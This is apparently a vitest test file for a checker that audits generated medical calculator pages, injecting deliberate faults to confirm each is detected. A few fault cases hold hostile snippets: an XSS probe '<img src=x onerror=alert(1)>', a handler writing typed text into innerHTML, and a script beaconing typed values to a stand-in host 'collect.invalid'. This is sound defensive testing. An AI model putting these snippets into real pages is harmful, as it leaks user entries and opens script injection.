// The catalogue check tried on pages of its own: sound pages of every kind,
// edition and language give no finding, and pages broken on purpose (typed
// text written as markup, requests to outside hosts, foreign alerts, outputs
// no formatting gives, misnamed controls, a value read under a mistyped name,
// a throwing handler, a page or a field beyond a phone's screen, a control
// without a name, a text too pale or too small, a result of an entry no
// patient can have, results that do not belong to the entries shown) give
// the finding that names the fault.

import { readFileSync } from 'node:fs';
import { fileURLToPath } from 'node:url';
import { describe, expect, it } from 'vitest';
import { renderPages, STYLE_SOURCE } from '../../src/catalogue/build.ts';
import { loadModule, type DefinitionModule } from '../../src/catalogue/definitions.ts';
import { icons } from '../../src/catalogue/icons.ts';
import { generationStamp } from '../../src/runtime/shell.ts';
import type { CataloguePage } from '../../src/catalogue/pages.ts';
import { checkPage, pageTimeLimit, report, type CheckName, type PageReport } from './check.ts';
import { expectationFor } from '../../tools/expectations.ts';

const SHARED: Record<string, string | Uint8Array> = { 'tavolinstyles.css': readFileSync(STYLE_SOURCE, 'utf8'), ...icons() };

async function fixture(name: string): Promise<DefinitionModule> {
  return loadModule(fileURLToPath(new URL(`./fixtures/${name}.ts`, import.meta.url)));
}

interface Case {
  readonly page: CataloguePage;
  /** None for the empty page. */
  readonly module?: DefinitionModule;
  /** The page as built, or changed. */
  readonly html: string;
}

async function built(module: DefinitionModule, page: Omit<CataloguePage, 'key' | 'kind'>): Promise<Case> {
  const p: CataloguePage = { ...page, key: module.key, kind: module.definition.kind };
  const [b] = await renderPages([{ page: p, module }]);
  return { page: p, module, html: b!.html };
}

async function run(c: Case): Promise<PageReport> {
  return checkPage(expectationFor(c.page, c.module?.definition), { files: { ...SHARED, [c.page.path]: c.html } });
}

/** A page with a script of its own added at the end of the body. */
function withScript(c: Case, script: string): Case {
  return { ...c, html: c.html.replace('</body>', `<script>${script}</script></body>`) };
}

function edited(c: Case, ...pairs: [string | RegExp, string][]): Case {
  let html = c.html;
  for (const [from, to] of pairs) {
    const next = html.replace(from, to);
    if (next === html) throw new Error(`the fixture has no ${from}`);
    html = next;
  }
  return { ...c, html };
}

/** Sound pages of each kind, edition and language. */
const SOUND = [
  ['CheckEquation', { edition: 'e19', lang: 'fr', path: 'CheckEquation-fr.htm' }],
  ['CheckEquation', { edition: 'e22', lang: 'fr', path: 'CheckEquation-fr.html' }],
  ['CheckEquation', { edition: 'e22', lang: 'en', path: 'CheckEquation-en.html' }],
  ['CheckEquation', { edition: 'int', lang: 'en', path: 'CheckEquation.html' }],
  ['CheckScore', { edition: 'e19', lang: 'fr', path: 'CheckScore-fr.htm' }],
  ['CheckScore', { edition: 'e22', lang: 'fr', path: 'CheckScore-fr.html' }],
  ['CheckSet', { edition: 'e19', lang: 'fr', path: 'CheckSet-fr.htm' }],
  ['CheckSet', { edition: 'b21_2', lang: 'fr', path: 'CheckSet-fr.html' }],
  ['CheckTree', { edition: 'e22', lang: 'fr', path: 'ce/CheckTree-fr.html' }],
] as const;

/** The catalogue's empty page: its generation-time comment alone. */
const EMPTY: Case = {
  page: { key: 'CheckEmpty', kind: 'empty', edition: 'e22', lang: 'fr', path: 'CheckEmpty-fr.html' },
  html: `<!-- ${generationStamp('e22', 'CheckEmpty-fr.html')} // -->\n`,
};

type Base = 'e19' | 'e22' | 'en' | 'score' | 'empty';

/** Faults put into copies of sound pages, and the finding each must give. */
const FAULTS: readonly { name: string; base: Base; make: (c: Case) => Case; check: CheckName; detail: RegExp }[] = [
  {
    name: 'writes the typed text into the page as markup',
    base: 'e19', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.target.type==="text")document.getElementById("calc_tables").innerHTML=e.target.value})'),
    check: 'markup', detail: /^element <img src="x" onerror="alert\(1\)"> added into <div id=calc_tables>/,
  },
  {
    name: 'writes the typed text into a criteria page as markup',
    // An echo of the characters typed since the field was entered, kept though the page empties the field it refuses.
    base: 'score', make: (c) => withScript(edited(c, ['</form>', '</form><div id="echo"></div>']),
      'var typed="";document.addEventListener("focusin",function(){typed=""});' +
      'document.addEventListener("input",function(e){typed+=e.data||"";document.getElementById("echo").innerHTML=typed})'),
    check: 'markup', detail: /^element <img src="x" onerror="alert\(1\)"> added into <div id=echo>/,
  },
  {
    name: 'requests an outside address at load',
    base: 'e22', make: (c) => edited(c, ['</form>', '</form><img src="http://tracker.invalid/p.gif" width="1" height="1">']),
    check: 'requests', detail: /^requested http:\/\/tracker\.invalid\/p\.gif, outside the catalogue$/,
  },
  {
    name: 'sends what is typed to an outside address',
    base: 'e22', make: (c) => withScript(c, 'document.addEventListener("change",function(e){new Image().src="http://collect.invalid/?v="+encodeURIComponent(e.target.value)})'),
    check: 'requests', detail: /^requested http:\/\/collect\.invalid\/\?v=.*, outside the catalogue$/,
  },
  {
    name: 'requests a file of the catalogue that is not its own',
    base: 'e22', make: (c) => edited(c, ['</form>', '</form><img src="ncbi.gif">']),
    check: 'requests', detail: /^requested ncbi\.gif, which is none of its files/,
  },
  {
    name: 'shows an alert of its own',
    base: 'e22', make: (c) => withScript(c, 'document.addEventListener("focusout",function(e){if(e.target.value)alert("Valeur : "+e.target.value)})'),
    check: 'alert', detail: /^alert "Valeur : .*" is none of the page's messages$/,
  },
  {
    name: 'shows the typed text as a result',
    base: 'e19', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.target.type==="text")document.getElementById("Index_param").value=e.target.value})'),
    check: 'output', detail: /^Index_param shows /,
  },
  {
    name: 'misnames a field',
    base: 'e22', make: (c) => edited(c, ['name="Hours_param"', 'name="Hours"']),
    check: 'structure', detail: /^missing <input type=text name=Hours_param>$/,
  },
  {
    name: 'numbers a clickable label out of turn',
    base: 'e22', make: (c) => edited(c, [/id="togel2"/, 'id="togel9"'], ["setRB(&#39;togel2&#39;)", "setRB(&#39;togel9&#39;)"]),
    check: 'structure', detail: /^missing clickable-label ids togel2$/,
  },
  {
    name: 'gives an id to a group whose clicks make their own assignments',
    base: 'e22', make: (c) => edited(c, [/(<input type="radio" name="Grp_radio")/, '$1 id="togel3"']),
    check: 'structure', detail: /^id "togel3" is used 2 times$/,
  },
  {
    name: 'holds something on the empty page',
    base: 'empty', make: (c) => ({ ...c, html: c.html + '<p>Page vide</p>\n' }),
    check: 'structure', detail: /^holds 4 elements and the text "Page vide"$/,
  },
  {
    // A pound taken as half a kilogram: 331.2 lb is 150.2297… kg by the list's factor, 165.6 kg by the wrong one.
    name: 'converts one of its units by a factor of its own',
    base: 'e19', make: (c) => edited(c, ['value="0.45359237|0|lb"', 'value="0.5|0|lb"']),
    check: 'units', detail: /^Dose_param shows "[\d.]+" against "[\d.]+"$/,
  },
  {
    name: 'lights a band row beside a result that is not a number',
    base: 'e19', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.target.type==="text"&&parseFloat(e.target.value)===Infinity){' +
      'document.getElementById("Index_param").value="Infinity";document.getElementById("rr1_2").style.backgroundColor="#cccccc"}})'),
    check: 'output', detail: /^Index_param shows "Infinity" with rr1_2 lit$/,
  },
  {
    name: 'is wider than a phone screen',
    base: 'e22', make: (c) => edited(c, ['</form>', '</form><div style="width:600px">Tableau</div>']),
    check: 'layout', detail: /^the page is 6\d\d px wide, wider than the 390 px screen$/,
  },
  {
    // Moved off the left edge, which widens nothing the page could scroll to.
    name: 'puts a result field beside the screen',
    base: 'e22', make: (c) => edited(c, ['name="Index_param"', 'name="Index_param" style="position:relative;left:-400px"']),
    check: 'layout', detail: /^<input type=text id=Index_param> stands from -\d+ to -\d+ px, outside the 390 px screen$/,
  },
  {
    // A name the build's check would refuse, mistyped in the built script: every entry within its limits, and "NaN" shows.
    name: 'reads a page value under a mistyped name',
    base: 'e19', make: (c) => edited(c, [/\.Extra\)/, '.Extr)']),
    check: 'compute', detail: /^Dose_param shows "NaN"$/,
  },
  {
    // The page's data without the rule that a weight is above 0: a weight of 0 then gives a dose.
    name: 'computes a dose from a weight of 0',
    base: 'e19', make: (c) => edited(c, [',takes:"positive"', '']),
    check: 'compute', detail: /^Dose_param shows "[\d.]+", where the empty field gives ""$/,
  },
  {
    name: 'counts days below 0 into its total',
    base: 'score', make: (c) => edited(c, [',takes:"nonNegative"', '']),
    check: 'compute', detail: /^cctotal shows "-?[\d.]+", where the empty field gives ""$/,
  },
  {
    name: 'empties its result at the release of a key that edits nothing',
    base: 'e19', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.key==="Shift")document.getElementById("Index_param").value=""})'),
    check: 'coherence', detail: /^Index_param shows "" where typing shows "[^"]+"/,
  },
  {
    // The result of the entry before the paste put back once the page has handled it.
    name: 'keeps the result of an earlier entry after a paste',
    base: 'e22', make: (c) => withScript(c, 'var last="";document.addEventListener("keyup",function(){last=document.getElementById("Index_param").value});' +
      'document.addEventListener("input",function(e){if(e.target.type!=="text")return;var v=last;queueMicrotask(function(){document.getElementById("Index_param").value=v})},true)'),
    check: 'coherence', detail: /^Index_param shows "[^"]*" where typing shows "[^"]*"/,
  },
  {
    name: 'shows a result for a text with a decimal comma',
    base: 'e19', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.target.type==="text"&&e.target.value.indexOf(",")>=0)document.getElementById("Index_param").value="1.00"})'),
    check: 'coherence', detail: /^Index_param shows "1\.00" where typing shows ""/,
  },
  {
    name: 'leaves a field of an English page without its accessible label',
    base: 'en', make: (c) => edited(c, [/ aria-label="Use this input box to enter the value [^"]*"/, '']),
    check: 'accessibility', detail: /^label \(critical: .*\) on 1 element: <input type="text"[^>]* name="\w+_param"/,
  },
  {
    // The French forms' unlabelled controls are their frame's; a control the page adds beside its form is not.
    name: 'adds a field without a name beside the form of a French page',
    base: 'e19', make: (c) => edited(c, ['</form>', '</form><input type="text" id="extra">']),
    check: 'accessibility', detail: /^label \(critical: .*\) on 1 element: <input type="text" id="extra">$/,
  },
  {
    name: 'sets a note in a grey too pale to read',
    base: 'e22', make: (c) => edited(c, ['</form>', '</form><p style="color:#bbbbbb">Remarque</p>']),
    check: 'accessibility', detail: /^color-contrast \(serious: .*\) on 1 element: <p style="color:#bbbbbb">Remarque<\/p>$/,
  },
  {
    name: 'writes a text below 12 px',
    base: 'e22', make: (c) => edited(c, ['</form>', '</form><p><sub style="font-size:9px">indice</sub></p>']),
    check: 'accessibility', detail: /^text below 12 px: 9 px in <sub>: "indice"$/,
  },
  {
    name: 'throws while typing',
    base: 'e22', make: (c) => withScript(c, 'document.addEventListener("keyup",function(e){if(e.target.value.indexOf("x")>=0)throw new Error("cannot read "+e.target.value)})'),
    check: 'error', detail: /cannot read /,
  },
];

/** The sound pages by name, built once. */
const SOUND_CASES: ReadonlyMap<string, Case> = await (async () => {
  const pages = await Promise.all(SOUND.map(async ([name, page]) => [`${name} ${page.edition} ${page.lang}`, await built(await fixture(name), page)] as const));
  return new Map<string, Case>([...pages, ['CheckEmpty e22 fr', EMPTY]]);
})();

const BASES: Record<Base, string> = {
  e19: 'CheckEquation e19 fr', e22: 'CheckEquation e22 fr', en: 'CheckEquation e22 en', score: 'CheckScore e22 fr', empty: 'CheckEmpty e22 fr',
};

const reports = new Map<string, Promise<PageReport>>();
/** The report of a case, checked once, when a test first asks for it. */
function reportOf(name: string, c: Case): Promise<PageReport> {
  let r = reports.get(name);
  if (!r) reports.set(name, (r = run(c)));
  return r;
}

/** The time limit of a test that checks a page: what its steps take on a machine far slower than a quiet one. */
const limitOf = (c: Case) => pageTimeLimit(expectationFor(c.page, c.module?.definition));

const faultCase = (f: (typeof FAULTS)[number]) => f.make(SOUND_CASES.get(BASES[f.base])!);

// A few pages at a time (vitest's concurrency), each test timing the check of its own page.
describe.concurrent('the catalogue check', () => {
  for (const [name, c] of SOUND_CASES) {
    it(`finds nothing on the sound page ${name}`, async () => {
      const r = await reportOf(name, c);
      expect(report(r.findings), `seed ${r.seed}`).toBe('');
      // The run reached the results and, where there are fields, the range check.
      expect(r.actions).toBeGreaterThan(10);
      expect(r.written).toBeGreaterThan(/^Check(Tree|Empty)/.test(name) ? -1 : 2);
      if (/^Check(Equation|Score)/.test(name)) expect(r.alerts).toBeGreaterThan(2);
    }, limitOf(c));
  }

  for (const f of FAULTS) {
    const c = faultCase(f);
    it(`finds a page that ${f.name}`, async () => {
      const r = await reportOf(f.name, c);
      const hits = r.findings.filter((x) => x.check === f.check && f.detail.test(x.detail));
      expect(hits, report(r.findings)).not.toEqual([]);
    }, limitOf(c));
  }

  const first = FAULTS[0]!;
  it('sees markup written from typed text alongside the alert and the request it sets off', async () => {
    const r = await reportOf(first.name, faultCase(first));
    expect([...new Set(r.findings.map((f) => f.check))]).toEqual(expect.arrayContaining(['markup', 'alert', 'requests']));
    const markup = r.findings.find((f) => f.check === 'markup' && f.detail.includes('<img'))!;
    expect(markup.step).toMatch(/^typed "<img src=x onerror=alert\(1\)>" into \w+_param/);
  }, limitOf(faultCase(first)));
});
